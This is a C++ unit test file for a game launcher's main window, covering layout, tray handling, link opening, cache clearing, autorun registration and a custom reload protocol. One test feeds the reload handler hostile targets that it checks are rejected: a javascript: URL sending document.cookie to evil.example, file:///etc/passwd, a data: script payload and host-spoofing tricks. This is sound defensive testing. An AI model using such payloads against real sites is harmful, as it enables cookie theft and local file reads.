// The game window: geometry, tray, reload protocol, links, title bar, closing.
#include "unit/WindowsFixture.h"

#include "common/uPublicUnit.h"
#include "setup/uAutoRun.h"

namespace {

// Every test starts the program and enters the game first, so FormMain and the game window exist
// when each test body begins.
class TFormMainTest : public TWindowsFixture {
protected:
    void SetUp() override
    {
        StartProgram();
        EnterGame();
    }
};

TEST_F(TFormMainTest, RestoredWindowIsCentredWithHalvesToEven)
{
    // A restored window is 1026x717 at top 2, with its left at (screen width - 1026) / 2 rounded
    // half to even and never below 0. 1365 gives 169.5 -> 170, 1367 gives 170.5 -> 170, 1369 gives
    // 171.5 -> 172, 1029 gives 1.5 -> 2 and 1027 gives 0.5 -> 0.
    const struct {
        int ScreenWidth;
        int Left;
    } cases[] = {{1366, 170}, {1365, 170}, {1367, 170}, {1369, 172}, {1920, 447}, {1027, 0}, {1029, 2}, {1026, 0}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.ScreenWidth);
        Fake.Screen.Size = {c.ScreenWidth, 768};
        // Each row must begin maximised, which holds because every row ends by maximising again.
        ASSERT_EQ(GameWindow().State(), TWindowState::Maximized);
        FormMain->imgMaxClick();
        EXPECT_EQ(GameWindow().State(), TWindowState::Normal);
        EXPECT_EQ(GameWindow().Bounds(), TRect::FromSize(c.Left, 2, 1026, 717));
        // The centred picture follows the width; the right-hand pictures keep their distance.
        EXPECT_EQ(GameWindow().Picture("TitleInfosImage").Bounds().Left, (1026 - 168) / 2);
        // For width 1026 these are (1026 - 168) / 2 = 429 for the centred picture and 1026 - 44 =
        // 982 for the close button.
        EXPECT_EQ(GameWindow().Picture("CloseUpImage").Bounds().Left, 1026 - 44);
        FormMain->imgMaxClick();
        EXPECT_EQ(GameWindow().State(), TWindowState::Maximized);
    }
}

TEST_F(TFormMainTest, MaximisedSizeLeavesTheTaskbarFree)
{
    struct TCase {
        const char* Where;
        std::optional<TRect> Taskbar;
        TRect Maximised;
    };
    // The maximised rect is the screen minus the taskbar on whichever side it sits. With no
    // taskbar known, the whole 1920x1080 is used.
    const std::vector<TCase> cases = {
        {"bottom, 40 px", TRect{0, 1040, 1920, 1080}, TRect{0, 0, 1920, 1040}},
        {"top", TRect{0, 0, 1920, 30}, TRect{0, 30, 1920, 1080}},
        {"left", TRect{0, 0, 60, 1080}, TRect{60, 0, 1920, 1080}},
        {"right", TRect{1860, 0, 1920, 1080}, TRect{0, 0, 1860, 1080}},
        {"none known", std::nullopt, TRect{0, 0, 1920, 1080}},
    };
    Fake.Screen.Size = {1920, 1080};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Where);
        Fake.Screen.Taskbar = c.Taskbar;
        // Restoring and maximising again makes the window recompute its bounds with the taskbar of
        // this row.
        FormMain->imgMaxClick(); // restore
        FormMain->imgMaxClick(); // maximise again
        EXPECT_EQ(GameWindow().Bounds(), c.Maximised);
        const TRect panel = FormMain->Panel1Rect();
        // The panel reaches 2 px past each side and starts 54 px down. For the bottom-taskbar row,
        // 1920x1040, that is (-2,54) with size 1924x987.
        EXPECT_EQ(panel, TRect::FromSize(-2, 54, c.Maximised.Width() + 4, c.Maximised.Height() - 53));
        // The game browser fills the panel exactly.
        EXPECT_EQ(GameBrowser().BoundsValue, panel);
        EXPECT_EQ(GameWindow().Picture("TitleInfosImage").Bounds().Left, (c.Maximised.Width() - 168) / 2);
        // The service link keeps 418 px from the right edge, and the title background spans the
        // whole width.
        EXPECT_EQ(GameWindow().Picture("LinkServiceImage").Bounds().Left, c.Maximised.Width() - 418);
        EXPECT_EQ(GameWindow().Picture("TitleBackImage").Bounds().Width(), c.Maximised.Width());
    }
}

TEST_F(TFormMainTest, CreatedAsAnApplicationWindowWithItsTitleBar)
{
    TFakeWindow& game = GameWindow();
    EXPECT_TRUE(game.Params.Traits.TaskbarButton);
    EXPECT_EQ(game.Params.Color, 0x95834Eu);
    EXPECT_EQ(game.Caption(), L"ZenqoVarkon");
    EXPECT_TRUE(game.Traits().SystemMenu);
    EXPECT_TRUE(game.Traits().Minimizable);
    EXPECT_TRUE(game.Traits().Maximizable);
    EXPECT_TRUE(game.HasTaskbarButton());
    // The game browser takes its interface options from BrowserSettings::GameFrame.
    EXPECT_EQ(GameBrowser().Settings.UserInterfaceOptions, BrowserSettings::GameFrame.UserInterfaceOptions);
    EXPECT_EQ(FormMain->BackLinkLabel().Caption(), L"【返回服务器列表】");
    EXPECT_EQ(FormMain->BackLinkLabel().Bounds().TopLeft(), (TPoint{199, 10}));
    EXPECT_EQ(FormMain->TitleLabel().Bounds().TopLeft(), (TPoint{43, 10}));
    // Only the refresh and clear-cache items are visible. The startup item stays hidden, as
    // TStartupItemTest checks.
    EXPECT_EQ(AsFake(FormMain->SettingMenu()).VisibleCaptions(), (std::vector<std::wstring>{L"刷新", L"清理缓存"}));
}

TEST_F(TFormMainTest, ReloadRequestsAreCancelledAndHandledFromTheQueue)
{
    TFakeBrowser& browser = GameBrowser();
    const std::wstring first = L"http://s12.vk." + GameDomain + L"/game.php?a=1";
    const std::wstring second = L"http://s12.vk." + GameDomain + L"/game.php?a=2";
    // A reload request returns true, so the client address is cancelled and never visited.
    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + first));
    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + second));
    // RevigateUrl holds the latest requested address, so the second request replaces the first.
    EXPECT_EQ(FormMain->RevigateUrl(), second);
    // Nothing is reloaded inside the event.
    EXPECT_EQ(browser.Navigations.size(), 1u);

    // A busy browser must be stopped before the queued reloads navigate.
    browser.BusyValue = true;
    Fake.Log.Clear();
    Fake.Dispatcher.RunPending();
    const std::string blank = "Browser.Navigate(about:blank)";
    const std::string game = "Browser.Navigate(" + ToUtf8(second) + ")";
    // Two requests queued two jobs. The log shows one stop, then each job loading about:blank
    // followed by the latest address, so both jobs load the second address.
    EXPECT_EQ(Fake.Log.Entries, (std::vector<std::string>{"Browser.Stop", blank, game, blank, game}));
}

TEST_F(TFormMainTest, OnlyTheExactReloadPrefixAtTheStartIsTaken)
{
    TFakeBrowser& browser = GameBrowser();
    // The prefix must start the address, in exactly this letter case, and end with "|". A slash in
    // place of the bar or the prefix inside a query is not taken.
    for (const std::wstring& url :
         {std::wstring(L"Client://loadgame|http://x/"), std::wstring(L"client://LOADGAME|http://x/"),
          std::wstring(L"http://x/?client://loadgame|http://y/"), std::wstring(L"client://loadgame/http://x/")}) {
        EXPECT_FALSE(browser.StartNavigation(url));
    }
    // None of these addresses queues any work.
    EXPECT_TRUE(Fake.Dispatcher.Queue.empty());
}

// Any frame of the game page, an advertisement's included, can click a link
// to the reload address: only a web address of the platform reloads the game.
// Everything else is dropped, and the navigation to the client address stays
// cancelled.
TEST_F(TFormMainTest, AReloadTargetOtherThanAPlatformWebAddressIsDropped)
{
    TFakeBrowser& browser = GameBrowser();
    const std::vector<std::wstring> before = browser.Navigations;
    // Each target is something other than an http or https address whose host is the platform's
    // domain. That covers empty, script, file, data and about addresses, other hosts, the domain
    // as the start of a longer host or before "@" or after a backslash, the platform address
    // inside a query, and a nested client prefix.
    const std::wstring dropped[] = {
        L"",
        L"javascript:new Image().src='http://evil.example/?'+document.cookie",
        L"JavaScript:alert(1)//http://s12.vk." + GameDomain + L"/",
        L"file:///etc/passwd",
        L"data:text/html,<script>alert(1)</script>",
        L"about:blank",
        L"http://evil.example/game.php",
        L"http://s12.vk." + GameDomain + L".evil.example/game.php",
        L"http://" + GameDomain + L"@evil.example/",
        L"http://evil.example\\." + GameDomain + L"/",
        L"http://evil.example/?http://s12.vk." + GameDomain + L"/game.php",
        L"client://loadgame|http://s12.vk." + GameDomain + L"/game.php",
    };
    for (const TNavigationTarget frame : {TNavigationTarget::TopFrame, TNavigationTarget::InnerFrame})
        for (const std::wstring& target : dropped) {
            SCOPED_TRACE(ToUtf8(target));
            EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + target, frame))
                << "the client address is never visited";
            // A dropped target leaves RevigateUrl empty, whichever frame sent it.
            EXPECT_TRUE(FormMain->RevigateUrl().empty());
        }
    EXPECT_TRUE(Fake.Dispatcher.Queue.empty());
    Fake.Dispatcher.RunPending();
    // No navigation happened after the dropped requests, even once pending work runs.
    EXPECT_EQ(browser.Navigations, before);

    // A real reload still goes, and a dropped request after it does not change
    // the address it reloads.
    const std::wstring real = L"https://S3.vk." + GameDomain + L"/game.php?server=3&reloaded=1";
    // An https address with an upper-case host label still counts as a platform address.
    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + real, TNavigationTarget::InnerFrame));
    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|file:///etc/passwd"));
    Fake.Dispatcher.RunPending();
    // before[0] is the entry navigation. The one reload adds about:blank and then the real
    // address, and the dropped file request neither replaces that address nor queues another job.
    EXPECT_EQ(browser.Navigations, (std::vector<std::wstring>{before[0], L"about:blank", real}));
}

TEST_F(TFormMainTest, TrayRoundTripShowsTheWindowAgainWithoutActivation)
{
    TFakeWindow& game = GameWindow();
    // The close picture sends the game to the tray and hides the game, background and login
    // windows natively.
    game.Picture("CloseUpImage").Click();
    EXPECT_TRUE(Fake.Tray.HasIcon(game));
    EXPECT_FALSE(game.NativeVisible());
    EXPECT_FALSE(BackWindow().NativeVisible());
    EXPECT_FALSE(LoginWindow().NativeVisible());

    Fake.Log.Clear();
    // A left click on the game's tray icon removes it and shows the window maximised, without
    // activating it or bringing it to the foreground.
    game.FireTrayIcon(TMouseButton::Left);
    EXPECT_FALSE(Fake.Tray.HasIcon(game));
    EXPECT_TRUE(game.OnScreen());
    EXPECT_EQ(game.State(), TWindowState::Maximized);
    EXPECT_FALSE(Fake.Log.Contains("TFormMain.Activate"));
    EXPECT_FALSE(Fake.Log.Contains("TFormMain.SetForeground"));
    EXPECT_TRUE(Fake.Log.Contains("TFormMain.RawShow(ShowNoActivate)"));

    // The tray menu: "打开" shows and removes the icon.
    game.Picture("CloseUpImage").Click();
    Fake.Screen.Cursor = {1800, 1050};
    // A right click brings the game window to the foreground and pops up its tray menu at the
    // cursor.
    game.FireTrayIcon(TMouseButton::Right);
    EXPECT_TRUE(game.Foreground);
    EXPECT_EQ(AsFake(FormMain->TaskbarMenu()).Popups.back(), (TPoint{1800, 1050}));
    AsFake(FormMain->TaskbarMenu()).Choose(L"打开");
    EXPECT_FALSE(Fake.Tray.HasIcon(game));
    EXPECT_TRUE(game.OnScreen());
}

TEST_F(TFormMainTest, QuitFromTheTrayMenuReturnsToTheServerList)
{
    TFakeWindow& game = GameWindow();
    game.Picture("CloseUpImage").Click();
    game.FireTrayIcon(TMouseButton::Right);
    Fake.Log.Clear();
    // Quit from the game's tray menu returns to the server list: the game window is destroyed,
    // both start windows show again and the application keeps running.
    AsFake(FormMain->TaskbarMenu()).Choose(L"退出");

    EXPECT_TRUE(Fake.Tray.Icons.empty());
    EXPECT_TRUE(game.Destroyed);
    EXPECT_TRUE(BackWindow().OnScreen());
    EXPECT_TRUE(LoginWindow().OnScreen());
    // The login window is back at the background's position, and its browser was refreshed.
    EXPECT_EQ(LoginWindow().Bounds().TopLeft(), BackWindow().Bounds().TopLeft());
    EXPECT_TRUE(Fake.Log.Contains("Browser.Refresh"));
    EXPECT_FALSE(Fake.Application.Terminated());
    // A later show of the background window creates no second login window.
    EXPECT_EQ(Fake.Windows.LiveCount(L"TFormLogin"), 1);

    // After pending work runs, FormMain is gone and no live browser keeps a pointer handler.
    Fake.Dispatcher.RunPending();
    EXPECT_EQ(FormMain, nullptr);
    for (TFakeBrowser* live : Fake.Browsers.Live) {
        EXPECT_FALSE(live->PointerHandler) << "no page reports to a bridge that is gone";
    }
    // Leaving stopped nothing and blanked the game page before the frame went.
    EXPECT_TRUE(Fake.Log.Contains("Browser.Navigate(about:blank)"));
}

TEST_F(TFormMainTest, ClosingStopsAndBlanksTheFrameWhileTheWindowStillLives)
{
    // The browser is set busy so that the stop step shows up in the log.
    GameBrowser().BusyValue = true;
    TFakeWindow& game = GameWindow();
    Fake.Log.Clear();
    // What WM_CLOSE runs first; the native window is destroyed after it.
    game.Events->OnClose();
    ASSERT_FALSE(game.Destroyed);
    EXPECT_TRUE(Fake.Log.Contains("Browser.Stop"));
    EXPECT_TRUE(Fake.Log.Contains("Browser.Navigate(about:blank)"));
    // After the close handler the frame is gone: NewFrame is null and only the login browser
    // remains live.
    EXPECT_EQ(FormMain->NewFrame(), nullptr);
    EXPECT_EQ(Fake.Browsers.Live.size(), 1u) << "the game frame's browser is gone, the login browser stays";
}

TEST_F(TFormMainTest, AutorunStartNeverGoesBackToTheTrayAfterTheGame)
{
    ReleaseAllForms();
    // After an autorun start restored from the tray, leaving the game shows both windows and adds
    // no tray icon.
    StartProgram({L"/autorun"});
    BackWindow().FireTrayIcon(TMouseButton::Left);
    EnterGame();
    FormMain->lblBackservicelistClick();
    EXPECT_TRUE(BackWindow().OnScreen());
    EXPECT_TRUE(LoginWindow().OnScreen());
    EXPECT_TRUE(Fake.Tray.Icons.empty());
}

TEST_F(TFormMainTest, PaymentLinkUsesServerAndAccountOrTheDefault)
{
    const struct {
        std::wstring Server;
        std::wstring Account;
        bool PerServer;
    } cases[] = {{L"S12", L"abc", true}, {L"", L"abc", false}, {L"S12", L"", false}, {L"", L"", false}};
    for (const auto& c : cases) {
        GServerName = c.Server;
        GUserName = c.Account;
        GameWindow().Picture("LinkPayImage").Click();
        const std::wstring opened = Fake.Shell.Opened.back();
        if (c.PerServer) {
            EXPECT_NE(opened.find(L"gameserver=S12&username=abc"), std::wstring::npos) << ToUtf8(opened);
            // The per-server address carries the server and account as query parameters and equals
            // BuildPayUrl.
            EXPECT_EQ(opened, BuildPayUrl());
        } else {
            EXPECT_EQ(opened, PayDefaultUrl);
        }
    }
    GameWindow().Picture("LinkHomePageImage").Click();
    GameWindow().Picture("LinkBbsImage").Click();
    GameWindow().Picture("LinkServiceImage").Click();
    // The last three opened addresses belong to the home page, forum and service pictures, in
    // click order.
    const std::vector<std::wstring> tail(Fake.Shell.Opened.end() - 3, Fake.Shell.Opened.end());
    EXPECT_EQ(tail, (std::vector<std::wstring>{GameHomeUrl, ForumUrl, ServiceUrl}));
}

TEST_F(TFormMainTest, PaymentAddressTheSystemRefusesFallsBackToTheDefault)
{
    GServerName = L"S12";
    GUserName = L"\u5f20\u4e09";
    // The shell accepts only the default address. The per-server address with a non-ASCII account
    // is refused once, and then the default is opened.
    Fake.Shell.Accepts = [](const std::wstring& url) { return url == PayDefaultUrl; };
    GameWindow().Picture("LinkPayImage").Click();
    ASSERT_EQ(Fake.Shell.Refused.size(), 1u);
    EXPECT_EQ(Fake.Shell.Refused[0], BuildPayUrl());
    EXPECT_EQ(Fake.Shell.Opened, (std::vector<std::wstring>{PayDefaultUrl}));
}

TEST_F(TFormMainTest, BackLinkFollowsTheTitleAndUnderlinesUnderThePointer)
{
    TFakeBrowser& browser = GameBrowser();
    browser.ChangeTitle(L"Short");
    EXPECT_EQ(FormMain->TitleLabel().Caption(), L"Short");
    // The back link sits at the title left 43, plus the title width, plus 10. "Short" is 5
    // characters of TFakeLabel::CharWidth each.
    EXPECT_EQ(FormMain->BackLinkLabel().Bounds().Left, 43 + 5 * TFakeLabel::CharWidth + 10);
    browser.ChangeTitle(std::wstring(200, L'题'));
    // A 200-character title is capped at 350 px, so the link sits at 43 + 350 + 10 = 403.
    EXPECT_EQ(FormMain->TitleLabel().Bounds().Width(), 350);
    EXPECT_EQ(FormMain->BackLinkLabel().Bounds().Left, 43 + 350 + 10);

    TFakeLabel& link = GameWindow().Label(1);
    link.MouseEnter();
    EXPECT_TRUE(link.Underline());
    link.MouseLeave();
    EXPECT_FALSE(link.Underline());
    // Double-clicking this label takes the maximised window to Normal.
    link.DblClick();
    EXPECT_EQ(GameWindow().State(), TWindowState::Normal);
}

TEST_F(TFormMainTest, ButtonsShowTheirPressedPictureWhileHeld)
{
    const struct {
        const char* Up;
        const char* Down;
    } buttons[] = {{"MinUpImage", "MinDownImage"}, {"MaxUpImage", "MaxDownImage"}, {"CloseUpImage", "CloseDownImage"}};
    for (const auto& b : buttons) {
        TFakePicture& picture = GameWindow().Picture(b.Up);
        for (TMouseButton button : {TMouseButton::Left, TMouseButton::Right}) {
            // Both the left and right buttons swap in the pressed picture while held and restore
            // the up picture on release.
            picture.MouseDown(button);
            EXPECT_EQ(picture.Resource, b.Down);
            picture.MouseUp(button);
            EXPECT_EQ(picture.Resource, b.Up);
        }
    }
    // The maximise button sizes itself to its picture.
    TFakePicture& max = GameWindow().Picture("MaxUpImage");
    max.MouseDown(TMouseButton::Left);
    // The maximise picture is 29 px wide while pressed and 28 px once released.
    EXPECT_EQ(max.Bounds().Width(), 29);
    max.MouseUp(TMouseButton::Left);
    EXPECT_EQ(max.Bounds().Width(), 28);
}

TEST_F(TFormMainTest, SettingsMenuOpensBelowItsButton)
{
    FormMain->imgMaxClick(); // restored: the window is at (170, 2)
    GameWindow().Picture("LinkSettingImage").Click();
    TFakePopupMenu& menu = AsFake(FormMain->SettingMenu());
    ASSERT_EQ(menu.Popups.size(), 1u);
    // The menu pops up at the window left plus 1026 - 195 and the window top plus 10 + 25, that is
    // (1001,37).
    EXPECT_EQ(menu.Popups[0], (TPoint{170 + 1026 - 195, 2 + 10 + 25}));

    menu.Choose(L"刷新");
    EXPECT_TRUE(Fake.Log.Contains("Browser.Refresh"));
    Fake.Log.Clear();
    menu.Choose(L"清理缓存");
    // Clear cache only starts the browser's clearing. The done message comes when
    // Fake.Browsers.EndClears finishes it.
    EXPECT_EQ(Fake.Log.Entries, std::vector<std::string>{"Browser.ClearCache"});
    EXPECT_TRUE(Fake.Dialogs.Messages.empty()) << "the message waits for the data to be gone";
    Fake.Browsers.EndClears();
    EXPECT_EQ(Fake.Dialogs.Messages, std::vector<std::wstring>{L"缓存清除完毕！"});
}

// Clearing the cache ends after its handler returned; by then the player may
// have closed the game window, and the window object may be gone too.
TEST_F(TFormMainTest, ClearCacheEndsLaterAndSpeaksOnlyToAWindowStillThere)
{
    const struct {
        const char* What;
        bool Close;   // the player closes the window while the data goes
        bool Release; // the closed window's object is released before the clearing ends
        bool Message;
    } cases[] = {
        {"the window stays", false, false, true},
        {"closed, its object not yet released", true, false, false},
        {"closed and released", true, true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.What);
        // Each row restarts the program; running pending work first drains releases left by the
        // previous row.
        ReleaseAllForms();
        Fake.Dispatcher.RunPending();
        StartProgram();
        EnterGame();
        Fake.Dialogs.Messages.clear();
        AsFake(FormMain->SettingMenu()).Choose(L"清理缓存");
        EXPECT_TRUE(Fake.Dialogs.Messages.empty());
        ASSERT_EQ(Fake.Browsers.PendingClears.size(), 1u);
        if (c.Close)
            FormMain->lblBackservicelistClick();
        if (c.Release) {
            Fake.Dispatcher.RunPending();
            ASSERT_EQ(FormMain, nullptr);
        }
        // Ending the clear speaks only to a game window still open; after a close, with or without
        // release, no message appears.
        Fake.Browsers.EndClears();
        EXPECT_EQ(Fake.Dialogs.Messages.size(), c.Message ? 1u : 0u);
        // Pending work is drained so that the next row starts from released forms.
        Fake.Dispatcher.RunPending();
    }
}

TEST_F(TFormMainTest, HiddenTestItemShowsTheAddress)
{
    GameBrowser().Title = L"Game";
    GameBrowser().Url = L"http://s12.vk." + GameDomain + L"/game.php";
    const int linkLeft = FormMain->BackLinkLabel().Bounds().Left;
    // The hidden test item puts the page address into the title label, and the back link stays
    // where it was.
    FormMain->test1Click();
    EXPECT_EQ(FormMain->TitleLabel().Caption(), GameBrowser().Url);
    EXPECT_EQ(FormMain->BackLinkLabel().Bounds().Left, linkLeft);
}

TEST_F(TFormMainTest, MinimiseButtonAndSystemCommands)
{
    // The minimise picture minimises the window without a tray icon, and a system maximise
    // restores the maximised state.
    GameWindow().Picture("MinUpImage").Click();
    EXPECT_EQ(GameWindow().State(), TWindowState::Minimized);
    EXPECT_TRUE(Fake.Tray.Icons.empty());
    GameWindow().SendSysCommand(TSysCommand::Maximize);
    EXPECT_EQ(GameWindow().State(), TWindowState::Maximized);
    // A close command from the taskbar menu closes the game, not the program.
    GameWindow().SendSysCommand(TSysCommand::Close);
    EXPECT_TRUE(BackWindow().OnScreen());
    EXPECT_FALSE(Fake.Application.Terminated());
}

TEST_F(TFormMainTest, WithoutATrayHostTheCloseButtonMinimises)
{
    // Without a tray host the close picture adds no icon and only minimises the window, which
    // stays natively visible.
    Fake.Tray.Host = false;
    GameWindow().Picture("CloseUpImage").Click();
    EXPECT_TRUE(Fake.Tray.Icons.empty());
    EXPECT_TRUE(GameWindow().NativeVisible());
    EXPECT_EQ(GameWindow().State(), TWindowState::Minimized);
}

TEST_F(TFormMainTest, ReleasingAGameWindowInTheTrayRemovesItsIcon)
{
    GameWindow().Picture("CloseUpImage").Click();
    ASSERT_FALSE(Fake.Tray.Icons.empty());
    GameBrowser().BusyValue = true;
    Fake.Log.Clear();
    // Releasing FormMain directly removes its tray icon and stops the busy browser before blanking
    // it.
    FormMain.reset();
    EXPECT_TRUE(Fake.Tray.Icons.empty());
    EXPECT_LT(Fake.Log.IndexOf("Browser.Stop"), Fake.Log.IndexOf("Browser.Navigate(about:blank)"));
}

} // namespace

namespace {

class TStartupItemTest : public TWindowsFixture {
protected:
    void SetUp() override
    {
        StartProgram();
        EnterGame();
    }
};

TEST_F(TStartupItemTest, CheckMarkFollowsTheRegistrationAndTheChoiceIsRecorded)
{
    TFakePopupMenu& menu = AsFake(FormMain->SettingMenu());
    // The startup item is hidden in the settings menu by default.
    EXPECT_FALSE(menu.IsVisible(TFormMain::mniStartup));
    // Each opening of the settings menu reads the registration again. Any value under the
    // program's name counts as registered, whatever its command.
    for (bool registered : {true, false, true}) {
        if (registered)
            Fake.AutoRun.Values[L"ZenqoVarkon"] = L"\"elsewhere\" /autorun";
        else
            Fake.AutoRun.Values.clear();
        GameWindow().Picture("LinkSettingImage").Click();
        EXPECT_EQ(menu.IsChecked(TFormMain::mniStartup), registered);
    }

    // The hidden item, chosen twice from unregistered: added, then removed.
    Fake.AutoRun.Values.clear();
    const std::wstring settings = GetSettingsFilePath(Context.Ports);
    // Choosing the item when unregistered adds the run entry with AutoRunCommandLine and writes
    // "1" to Operate/AutoRun. Choosing it again removes the entry and writes "0".
    FormMain->mniStartupClick();
    ASSERT_EQ(Fake.AutoRun.Values.count(L"ZenqoVarkon"), 1u);
    EXPECT_EQ(Fake.AutoRun.Values.at(L"ZenqoVarkon"), AutoRunCommandLine(Context.Ports));
    EXPECT_EQ(Fake.Profile.ReadString(settings, L"Operate", L"AutoRun", L"", 260), L"1");
    FormMain->mniStartupClick();
    EXPECT_TRUE(Fake.AutoRun.Values.empty());
    EXPECT_EQ(Fake.Profile.ReadString(settings, L"Operate", L"AutoRun", L"", 260), L"0");
}

TEST_F(TStartupItemTest, AFailedRegistrationIsShownAndNotRecorded)
{
    // When the registration write fails, one error dialog appears and the profile is never
    // written.
    Fake.AutoRun.WriteFails = true;
    AsFake(FormMain->SettingMenu()).SetVisible(TFormMain::mniStartup, true);
    AsFake(FormMain->SettingMenu()).Choose(L"开机启动");
    EXPECT_EQ(Fake.Dialogs.Errors.size(), 1u);
    EXPECT_EQ(Fake.Profile.Writes, 0);
}

} // namespace
